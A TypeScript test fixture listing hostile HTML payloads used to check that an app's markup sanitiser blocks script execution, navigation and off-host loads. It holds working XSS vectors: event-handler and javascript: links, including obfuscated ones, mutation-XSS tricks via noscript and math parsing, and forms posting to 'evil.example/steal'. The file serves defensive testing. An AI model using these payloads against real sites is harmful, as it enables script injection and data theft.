/**
 * Hostile markup as a server (or whoever sits between it and the app) might send it. Every field
 * that shows server markup runs these: nothing may run (`window.__pwned` stays unset and no alert
 * box opens), nothing may lead away from the app, and no picture may come from another host.
 * `evil.example` stands for that other host; the test network never reaches it, but the request
 * alone is the fault.
 */
export const OTHER_HOST = 'evil.example';

/**
 * One case of the corpus. It carries no expected result, because the same rules hold for every
 * entry; that is why harmless markup, such as an in-app link or plain emphasis, can stand in the
 * same list as scripts.
 */
export interface HostileMarkup {
  /**
   * Tells the cases apart when one fails. The names differ from each other, and a new entry should
   * keep it that way.
   */
  name: string;
  /**
   * The text exactly as it would arrive, before any HTML parsing. Entities are still encoded here:
   * `jav&#x09;ascript:` gets its tab only from the HTML parser, and the URL parser then drops that
   * tab, so a check on the raw string would not see the scheme the browser ends up with.
   */
  markup: string;
}

/**
 * Built from `OTHER_HOST`, so that tests looking for requests to that host and the markup naming
 * it cannot drift apart. It has no slash at the end; entries add their own path. Protocol-relative
 * entries use `OTHER_HOST` directly, since they must not carry a scheme.
 */
const E = `https://${OTHER_HOST}`;

/**
 * Scripted entries write their own word into `window.__pwned`, so a value found there points to
 * the entry that ran. The mutation entries read differently depending on the parser's state: with
 * scripting off, the `noscript` one is a paragraph with a long title; with scripting on, the first
 * `</noscript>` ends the element and the picture becomes real. They are therefore meaningful only
 * when the result is put into a live page. The last two entries supply the texts in
 * `CORPUS_TEXTS`: `Seconda <b>riga</b>` must show as `Seconda riga`, and `&egrave; sicuro` as `è
 * sicuro`, so change them together.
 */
export const MARKUP_CORPUS: readonly HostileMarkup[] = [
  { name: 'script', markup: '<script>window.__pwned = "script"</script>Testo' },
  { name: 'script from another host', markup: `<script src="${E}/x.js"></script>Testo` },
  { name: 'handler on a picture', markup: '<img src="x" onerror="window.__pwned = \'img\'">' },
  {
    name: 'handler on a paragraph',
    markup: '<p onmouseover="window.__pwned = \'p\'" onclick="window.__pwned = \'p\'">Tocca</p>',
  },
  { name: 'svg onload', markup: '<svg onload="window.__pwned = \'svg\'"><circle r="4"/></svg>' },
  {
    name: 'details ontoggle',
    markup: '<details open ontoggle="window.__pwned = \'details\'"><summary>Apri</summary></details>',
  },
  { name: 'javascript: link', markup: '<a href="javascript:window.__pwned = \'js-link\'">Premi</a>' },
  {
    name: 'javascript: link with a tab',
    markup: '<a href="jav&#x09;ascript:window.__pwned = \'tab\'">Premi</a>',
  },
  {
    name: 'javascript: link with a blank',
    markup: '<a href=" javascript:window.__pwned = \'blank\'">Premi</a>',
  },
  {
    name: 'data: link',
    markup: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Dati</a>',
  },
  { name: 'https link', markup: `<a href="${E}/offerta">Scopri</a>` },
  { name: 'protocol-relative link', markup: `<a href="//${OTHER_HOST}/offerta">Scopri</a>` },
  { name: 'relative link', markup: '<a href="altra-pagina.html">Relativo</a>' },
  { name: 'root link', markup: '<a href="/login">Radice</a>' },
  { name: 'in-app link', markup: '<a href="#/app/utilities">Strumenti</a>' },
  { name: 'link opening a window', markup: `<a href="${E}/x" target="_blank">Finestra</a>` },
  { name: 'download link', markup: `<a href="${E}/x.apk" download>Scarica</a>` },
  {
    name: 'image map',
    markup: `<img src="x.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,500,500" href="${E}/area"></map>`,
  },
  {
    name: 'svg link',
    markup: `<svg width="40" height="20"><a href="${E}/svg"><text x="0" y="15">SVG</text></a></svg>Dopo`,
  },
  {
    name: 'svg xlink link',
    markup: `<svg width="40" height="20"><a xlink:href="javascript:window.__pwned = 'xlink'"><text x="0" y="15">X</text></a></svg>`,
  },
  { name: 'picture from another host', markup: `<img src="${E}/pixel.png" alt="Pixel">` },
  { name: 'protocol-relative picture', markup: `<img src="//${OTHER_HOST}/pixel.png" alt="Pixel">` },
  { name: 'picture set', markup: `<img src="logo.png" srcset="${E}/big.png 2x" alt="Logo">` },
  {
    name: 'picture element',
    markup: `<picture><source srcset="${E}/p.webp"><img src="${E}/p.png" alt=""></picture>`,
  },
  { name: 'video poster', markup: `<video poster="${E}/poster.png" src="${E}/v.mp4"></video>` },
  { name: 'audio', markup: `<audio autoplay src="${E}/a.mp3"></audio>` },
  { name: 'svg image', markup: `<svg><image href="${E}/i.png" width="10" height="10"/></svg>` },
  { name: 'svg use', markup: `<svg><use href="${E}/s.svg#a"/></svg>` },
  {
    name: 'svg filter reference',
    markup: `<svg><rect width="5" height="5" filter="url(${E}/f.svg#f)"/></svg>`,
  },
  {
    name: 'table background',
    markup: `<table background="${E}/bg.png"><tr><td background="${E}/td.png">Cella</td></tr></table>`,
  },
  { name: 'style attribute', markup: `<div style="background:url(${E}/bg.png)">Sfondo</div>` },
  {
    name: 'style element',
    markup: `<style>@import url(${E}/x.css); body{background:url(${E}/b.png)}</style>Stile`,
  },
  { name: 'stylesheet link', markup: `<link rel="stylesheet" href="${E}/x.css">` },
  { name: 'frame', markup: `<iframe src="${E}/frame"></iframe>` },
  {
    name: 'frame from markup',
    markup: '<iframe srcdoc="<script>parent.__pwned = \'srcdoc\'</script>"></iframe>',
  },
  { name: 'object', markup: `<object data="${E}/o.swf"></object>` },
  { name: 'embed', markup: `<embed src="${E}/e.swf">` },
  {
    name: 'form',
    markup: `<form action="${E}/steal"><input name="p" value="x"><button>Invia</button></form>`,
  },
  { name: 'button with form action', markup: `<button formaction="${E}/steal">Invia</button>` },
  { name: 'meta refresh', markup: `<meta http-equiv="refresh" content="0;url=${E}/">` },
  { name: 'base address', markup: `<base href="${E}/">` },
  {
    name: 'noscript mutation',
    markup: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'noscript\'>"></noscript>',
  },
  {
    name: 'math mutation',
    markup:
      '<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__pwned = \'math\'">',
  },
  {
    name: 'template',
    markup: '<template><img src=x onerror="window.__pwned = \'template\'"></template>Modello',
  },
  { name: 'encoded entities', markup: '&lt;script&gt;window.__pwned = 1&lt;/script&gt; &egrave; sicuro' },
  { name: 'line breaks and emphasis', markup: 'Prima riga<br>Seconda <b>riga</b>' },
];

/** What a shown field must still say: the text of harmless markup survives sanitising. */
export const CORPUS_TEXTS = ['Seconda riga', 'è sicuro'];
